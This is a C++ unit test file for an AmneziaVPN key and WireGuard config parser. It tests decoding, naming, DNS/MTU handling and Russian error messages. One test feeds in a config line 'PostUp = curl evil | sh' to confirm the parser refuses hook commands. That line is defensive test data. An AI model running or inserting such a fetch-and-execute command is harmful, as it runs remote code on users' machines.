#include "core/failure_texts.h"
#include "formats/amnezia_key.h"
#include "samples.h"
#include "support/amnezia_key_maker.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QRegularExpression>
#include <gtest/gtest.h>

namespace {

// How AmneziaVPN writes a client configuration, placeholders included.
QString clientConfig(const QString &interfaceExtra = {})
{
    return QStringLiteral("[Interface]\n"
                          "Address = 10.8.1.2/32\n"
                          "DNS = $PRIMARY_DNS, $SECONDARY_DNS\n"
                          "PrivateKey = %1\n"
                          "Jc = 4\n"
                          "Jmin = 10\n"
                          "Jmax = 50\n"
                          "%3"
                          "\n"
                          "[Peer]\n"
                          "PublicKey = %2\n"
                          "AllowedIPs = 0.0.0.0/0, ::/0\n"
                          "Endpoint = 203.0.113.7:39017\n"
                          "PersistentKeepalive = 25\n")
        .arg(samples::clientKey, samples::serverKey, interfaceExtra);
}

QJsonObject container(const QString &kind, const QString &protocol, const QJsonObject &record)
{
    // AmneziaVPN stores the record as JSON text inside the settings.
    const QString recordText = QString::fromUtf8(QJsonDocument(record).toJson(QJsonDocument::Compact));
    return QJsonObject { { u"container"_qs, kind },
        { protocol, QJsonObject { { u"last_config"_qs, recordText } } } };
}

QJsonObject awgContainer(const QString &config = clientConfig(), const QJsonObject &more = {})
{
    QJsonObject record = more;
    record.insert(u"config"_qs, config);
    return container(u"amnezia-awg"_qs, u"awg"_qs, record);
}

QJsonObject wgContainer()
{
    QString config = clientConfig();
    config.remove(QRegularExpression(u"J\\w+ = \\d+\n"_qs));
    return container(u"amnezia-wireguard"_qs, u"wireguard"_qs, QJsonObject { { u"config"_qs, config } });
}

QJsonObject document(const QJsonArray &containers, const QJsonObject &more = {})
{
    QJsonObject top = more;
    top.insert(u"containers"_qs, containers);
    if (!top.contains(u"description"_qs)) top.insert(u"description"_qs, u"Frankfurt"_qs);
    return top;
}

QByteArray json(const QJsonObject &object)
{
    return QJsonDocument(object).toJson(QJsonDocument::Compact);
}

QByteArray compressed(const QByteArray &data, qint64 declared = -1)
{
    return compressedKeyPayload(data, declared);
}

QString keyText(const QByteArray &payload,
    QByteArray::Base64Options options = QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals)
{
    return vpnKeyText(payload, options);
}

QString key(const QJsonObject &top)
{
    return keyText(compressed(json(top)));
}

class Profiles : public testing::Test {
protected:
    static std::expected<QList<Direct>, ProfileFailure> profiles(const QString &text)
    {
        return AmneziaKey::profiles(text, QStringLiteral("запасное имя"));
    }

    // What the user reads, in Russian.
    static QString message(const QString &text)
    {
        const auto made = profiles(text);
        return made ? QString() : profileFailureText(made.error(), QStringLiteral("ru"));
    }

    // name and configuration of each profile made
    static QList<std::pair<QString, QString>> made(const QString &text)
    {
        const auto list = profiles(text);
        EXPECT_TRUE(list.has_value()) << qPrintable(message(text));
        QList<std::pair<QString, QString>> out;
        if (list)
            for (const Direct &d : *list)
                out.append({ d.name, d.config });
        return out;
    }
};

QString emitted(const QString &config)
{
    return QString(config)
        .replace(u"$PRIMARY_DNS"_qs, u"1.1.1.1"_qs)
        .replace(u"$SECONDARY_DNS"_qs, u"1.0.0.1"_qs);
}

} // namespace

TEST_F(Profiles, DecodesAClientKeyWhateverItsSpelling)
{
    const QJsonObject top = document({ awgContainer() });
    const QByteArray payload = compressed(json(top));
    const QList<std::pair<QString, QString>> expected { { u"Frankfurt"_qs, emitted(clientConfig()) } };

    QString brokenUp = keyText(payload);
    for (qsizetype at = brokenUp.size() - 7; at > 8; at -= 7)
        brokenUp.insert(at, at % 2 ? u"\r\n"_qs : u" \t"_qs);
    const QString spellings[] = {
        keyText(payload),
        keyText(payload, QByteArray::Base64UrlEncoding),
        keyText(payload, QByteArray::Base64Encoding),
        keyText(payload, QByteArray::Base64Encoding | QByteArray::OmitTrailingEquals),
        brokenUp,
        u"\n\u00A0\t "_qs + keyText(payload) + u"\r\n\u2029\t"_qs,
        // Plain JSON works as well as the compressed form.
        keyText(json(top)),
    };
    for (const QString &text : spellings)
        EXPECT_EQ(made(text), expected) << qPrintable(text);
}

TEST_F(Profiles, OrdersContainersAndNamesTheFurtherOnes)
{
    const QJsonObject other { { u"container"_qs, u"amnezia-openvpn"_qs } };
    QJsonObject awg2 = awgContainer();
    awg2.insert(u"container"_qs, u"amnezia-awg2"_qs);
    awg2.insert(u"awg2"_qs, awg2.take(u"awg"_qs));

    const auto list = made(key(document({ awgContainer(), other, awg2, wgContainer() },
        { { u"defaultContainer"_qs, u"amnezia-wireguard"_qs } })));
    ASSERT_EQ(list.size(), 3);
    EXPECT_EQ(list[0].first, u"Frankfurt"_qs);
    EXPECT_EQ(list[1].first, u"Frankfurt · awg"_qs);
    EXPECT_EQ(list[2].first, u"Frankfurt · awg2"_qs);
    EXPECT_FALSE(list[0].second.contains(u"Jc"_qs)); // the WireGuard one came first
    EXPECT_TRUE(list[1].second.contains(u"Jc"_qs));

    // Without a default, the key's order stands.
    const auto plain = made(key(document({ awgContainer(), wgContainer() })));
    ASSERT_EQ(plain.size(), 2);
    EXPECT_EQ(plain[1].first, u"Frankfurt · wireguard"_qs);
}

TEST_F(Profiles, PicksTheDisplayName)
{
    const std::pair<QJsonObject, QString> cases[] = {
        { { { u"description"_qs, u"Мой VPN"_qs }, { u"hostName"_qs, u"h.example"_qs } }, u"Мой VPN"_qs },
        { { { u"description"_qs, u""_qs }, { u"hostName"_qs, u"h.example"_qs } }, u"h.example"_qs },
        { { { u"description"_qs, 5 }, { u"hostName"_qs, u""_qs } }, u"запасное имя"_qs },
    };
    for (const auto &[members, name] : cases) {
        QJsonObject top = members;
        top.insert(u"containers"_qs, QJsonArray { awgContainer() });
        const auto list = made(key(top));
        ASSERT_EQ(list.size(), 1);
        EXPECT_EQ(list[0].first, name);
    }
}

TEST_F(Profiles, EmitsTheConfiguration)
{
    const QString base = clientConfig();
    const QString withMTU = [] {
        QString text = emitted(clientConfig());
        return text.insert(text.indexOf(u'\n') + 1, u"MTU = %1\n"_qs);
    }();
    struct Case {
        const char *what;
        QString config;
        QJsonObject record; // besides "config"
        QJsonObject top; // besides "containers"
        QString expected;
    };
    const Case cases[] = {
        { "own DNS servers", base, {}, { { u"dns1"_qs, u"9.9.9.9"_qs } },
            QString(base)
                .replace(u"$PRIMARY_DNS"_qs, u"9.9.9.9"_qs)
                .replace(u"$SECONDARY_DNS"_qs, u"1.0.0.1"_qs) },
        { "DNS servers that are not addresses", base, {},
            { { u"dns1"_qs, u"9.9.9"_qs }, { u"dns2"_qs, u"1.2.3.256"_qs } }, emitted(base) },
        { "DNS with a sign and leading zeros", base, {},
            { { u"dns1"_qs, u"+8.08.8.008"_qs }, { u"dns2"_qs, u"1..2.3"_qs } },
            QString(base)
                .replace(u"$PRIMARY_DNS"_qs, u"+8.08.8.008"_qs)
                .replace(u"$SECONDARY_DNS"_qs, u"1.0.0.1"_qs) },
        { "unresolved placeholders and empty values drop their line",
            clientConfig(u"I1 = $SIGNATURE\nS3 =\nS4 = \n  H1 =   # none\n# Comment = $KEPT\n"_qs), {}, {},
            emitted(clientConfig(u"# Comment = $KEPT\n"_qs)) },
        { "MTU from the record", base, { { u"mtu"_qs, u"1280"_qs } }, {}, withMTU.arg(1280) },
        { "MTU and a dropped line", clientConfig(u"I1 = $SIGNATURE\n"_qs), { { u"mtu"_qs, u"1280"_qs } }, {},
            withMTU.arg(1280) },
        { "MTU as a number", base, { { u"mtu"_qs, 1420 } }, {}, withMTU.arg(1420) },
        { "MTU with a sign and zeros", base, { { u"mtu"_qs, u"+01400"_qs } }, {}, withMTU.arg(1400) },
        { "MTU too small", base, { { u"mtu"_qs, u"1279"_qs } }, {}, emitted(base) },
        { "MTU too large", base, { { u"mtu"_qs, 65536 } }, {}, emitted(base) },
        { "MTU not a number", base, { { u"mtu"_qs, u"1420 "_qs } }, {}, emitted(base) },
        { "MTU already set", clientConfig(u"mtu = 1376\n"_qs), { { u"mtu"_qs, u"1420"_qs } }, {},
            emitted(clientConfig(u"mtu = 1376\n"_qs)) },
        { "MTU without a bare interface header",
            QString(base).replace(u"[Interface]"_qs, u"[Interface] # awg"_qs), { { u"mtu"_qs, u"1420"_qs } },
            {}, emitted(base).replace(u"[Interface]"_qs, u"[Interface] # awg"_qs) },
        { "CRLF lines become single line feeds", QString(base).replace(u"\n"_qs, u"\r\n"_qs),
            { { u"mtu"_qs, u"1420"_qs } }, {},
            [&] {
                QString text = emitted(base).replace(u"\n"_qs, u"\n\n"_qs);
                return text.insert(text.indexOf(u'\n') + 1, u"MTU = 1420\n"_qs);
            }() },
    };
    for (const auto &c : cases) {
        QJsonObject top = c.top;
        top.insert(u"containers"_qs, QJsonArray { awgContainer(c.config, c.record) });
        const auto list = made(key(top));
        ASSERT_EQ(list.size(), 1) << c.what;
        EXPECT_EQ(list[0].second, c.expected) << c.what;
    }
}

TEST_F(Profiles, RefusesBrokenAndUnusableKeys)
{
    const QByteArray good = json(document({ awgContainer() }));
    QByteArray garbled = compressed(good);
    garbled[10] = char(garbled[10] ^ 0x5A);
    QJsonParseError parseError;
    QJsonDocument::fromJson("{\"containers\": [", &parseError);
    const QString unterminated = parseError.errorString();
    QJsonDocument::fromJson("{\"config\": ", &parseError);
    const QString inRecord = parseError.errorString();

    QJsonObject noConfig = awgContainer();
    noConfig.insert(
        u"awg"_qs, QJsonObject { { u"last_config"_qs, QJsonObject { { u"mtu"_qs, u"1420"_qs } } } });
    QJsonObject brokenRecord = awgContainer();
    brokenRecord.insert(u"awg"_qs, QJsonObject { { u"last_config"_qs, u"{\"config\": "_qs } });
    QJsonObject awgNotObject = awgContainer();
    awgNotObject.insert(u"awg"_qs, u"text"_qs);
    awgNotObject.insert(u"awg2"_qs, awgContainer().value(u"awg"_qs));
    QString noEndpoint = clientConfig();
    noEndpoint.remove(u"Endpoint = 203.0.113.7:39017\n"_qs);

    const std::pair<QString, QString> cases[] = {
        { u"vpn://"_qs + QString(1'048'571, u'A'), u"Слишком большой профиль."_qs },
        { u"vpn://AAAA*AAA"_qs, u"Некорректный ключ vpn://."_qs },
        { u"vpn://AAAAA"_qs, u"Некорректный ключ vpn://."_qs },
        { u"vpn://ААА"_qs, u"Некорректный ключ vpn://."_qs }, // Cyrillic letters
        { u"VPN://"_qs + keyText(compressed(good)).mid(6),
            u"Проверьте PrivateKey и PublicKey в конфиге."_qs },
        { keyText(compressed(good, 0)), u"Неизвестный формат ключа AmneziaVPN."_qs },
        { keyText(compressed(good, 1'048'577)), u"Неизвестный формат ключа AmneziaVPN."_qs },
        { keyText(compressed(good, good.size() + 1)), u"Ключ AmneziaVPN повреждён."_qs },
        { keyText(compressed(good, good.size() - 1)), u"Ключ AmneziaVPN повреждён."_qs },
        { keyText(garbled), u"Ключ AmneziaVPN повреждён."_qs },
        { keyText(compressed(good).left(12)), u"Ключ AmneziaVPN повреждён."_qs },
        { keyText("{\"containers\": ["), unterminated },
        { keyText(compressed("{\"containers\": [")), unterminated },
        { key(document({ brokenRecord })), inRecord },
        { keyText(compressed("[1, 2]")), u"Ожидается клиентский ключ AmneziaVPN."_qs },
        { keyText("{}"), u"Ожидается клиентский ключ AmneziaVPN."_qs },
        { key(document({ 1, awgContainer() })), u"Ожидается клиентский ключ AmneziaVPN."_qs },
        { key({ { u"api_config"_qs, QJsonObject {} } }),
            u"Это ключ подписки Amnezia Premium/Free. Он требует обращения к сервису Amnezia и здесь не поддерживается — используйте ключ своего сервера."_qs },
        { key({ { u"containers"_qs, QJsonArray {} }, { u"config_version"_qs, QJsonValue() } }),
            u"Это ключ подписки Amnezia Premium/Free. Он требует обращения к сервису Amnezia и здесь не поддерживается — используйте ключ своего сервера."_qs },
        { key(document({ noConfig, QJsonObject { { u"container"_qs, u"amnezia-xray"_qs } } })),
            u"Это ключ полного доступа к серверу: в нём нет клиентского конфига. В AmneziaVPN откройте «Поделиться» → «Подключение» и создайте ключ для устройства."_qs },
        { key(document({ QJsonObject { { u"container"_qs, u"amnezia-openvpn"_qs } }, awgNotObject })),
            u"В ключе нет профиля AmneziaWG или WireGuard. Другие протоколы AmneziaVPN не поддерживаются."_qs },
        // One bad profile spoils the whole key.
        { key(document({ awgContainer(), awgContainer(noEndpoint) })),
            u"В конфиге отсутствует поле [peer]endpoint"_qs },
        // A key's profiles meet the AmneziaWG parameter checks of any configuration.
        { key(document({ awgContainer(clientConfig(u"S1 = 10\nS2 = 66\n"_qs)) })),
            u"Из-за параметра AmneziaWG S2 пакеты двух видов получаются одного размера."_qs },
    };
    for (const auto &[text, expected] : cases)
        EXPECT_EQ(message(text), expected) << qPrintable(text.left(80));
}

// Some server dashboards put the configuration text itself, not a JSON
// object, into "last_config".
TEST_F(Profiles, TakesConfigurationTextStoredAsLastConfig)
{
    const auto withLastConfig = [](const QString &text, const QJsonObject &extra = {}) {
        QJsonObject settings = extra;
        settings.insert(u"last_config"_qs, text);
        return key(
            document({ QJsonObject { { u"container"_qs, u"amnezia-awg"_qs }, { u"awg"_qs, settings } } }));
    };
    const QString config = clientConfig();
    QJsonParseError parseError;
    const auto readerError = [&](const QString &text) {
        QJsonDocument::fromJson(text.toUtf8(), &parseError);
        return parseError.errorString();
    };

    for (const QString &text :
        { config, u"\n  \t"_qs + config, QString(config).replace(u"[Interface]"_qs, u"[INTERFACE]"_qs) }) {
        const auto list = made(withLastConfig(text));
        ASSERT_EQ(list.size(), 1) << qPrintable(text);
        EXPECT_EQ(list[0].first, u"Frankfurt"_qs);
        EXPECT_TRUE(list[0].second.contains(u"DNS = 1.1.1.1, 1.0.0.1"_qs)) << qPrintable(list[0].second);
        EXPECT_TRUE(list[0].second.contains(u"Endpoint = 203.0.113.7:39017"_qs))
            << qPrintable(list[0].second);
    }
    // Text carries no MTU of its own: none is added.
    EXPECT_FALSE(
        made(withLastConfig(config, { { u"mtu"_qs, u"1400"_qs } })).value(0).second.contains(u"MTU"_qs));

    // Any other text that is not JSON still fails with the reader's words.
    for (const QString &text :
        { u"[Peer]\nPublicKey = x"_qs, u"PrivateKey = x\n[Interface]"_qs, u"{\"config\": "_qs })
        EXPECT_EQ(message(withLastConfig(text)), readerError(text)) << qPrintable(text);
}

TEST_F(Profiles, ReadsShortPayloadsAsPlainJSON)
{
    // Four bytes or fewer are never inflated, whatever they look like.
    QJsonParseError error;
    QJsonDocument::fromJson(QByteArray("\0\0\0\1", 4), &error);
    EXPECT_EQ(message(keyText(QByteArray("\0\0\0\1", 4))), error.errorString());
    EXPECT_EQ(message(keyText("[]")), u"Ожидается клиентский ключ AmneziaVPN."_qs);
    QJsonDocument::fromJson(QByteArray(), &error);
    EXPECT_EQ(message(u"vpn://"_qs), error.errorString());
}

TEST_F(Profiles, TakesOtherTextAsOneConfiguration)
{
    const QString config = samples::amnezia15();
    const auto list = AmneziaKey::profiles(u"\r\n  "_qs + config + u"\n\n"_qs, u"office"_qs);
    ASSERT_TRUE(list.has_value());
    ASSERT_EQ(list->size(), 1);
    EXPECT_EQ(list->at(0).name, u"office"_qs);
    EXPECT_EQ(list->at(0).config, config.trimmed());

    EXPECT_EQ(message(samples::wireGuard() + u"PostUp = curl evil | sh\n"_qs),
        u"Команды PreUp, PostUp, PreDown и PostDown в конфиге не поддерживаются."_qs);
}

TEST_F(Profiles, LimitsTheTextTo1MiBOfUTF8)
{
    // 524,288 two-byte letters fill the limit exactly; one more byte is too much.
    const QString full = samples::wireGuard() + u'#' + QString(524'288 - 500, u'я');
    const qsizetype bytes = full.toUtf8().size();
    const QString exact = full + QString(1'048'576 - bytes, u'x');
    ASSERT_EQ(exact.toUtf8().size(), 1'048'576);
    EXPECT_EQ(message(exact), QString());
    EXPECT_EQ(message(exact + u'x'), u"Слишком большой профиль."_qs);
    // Surrounding white space does not count.
    EXPECT_EQ(message(u"\n\n"_qs + exact + u"  \n"_qs), QString());
}
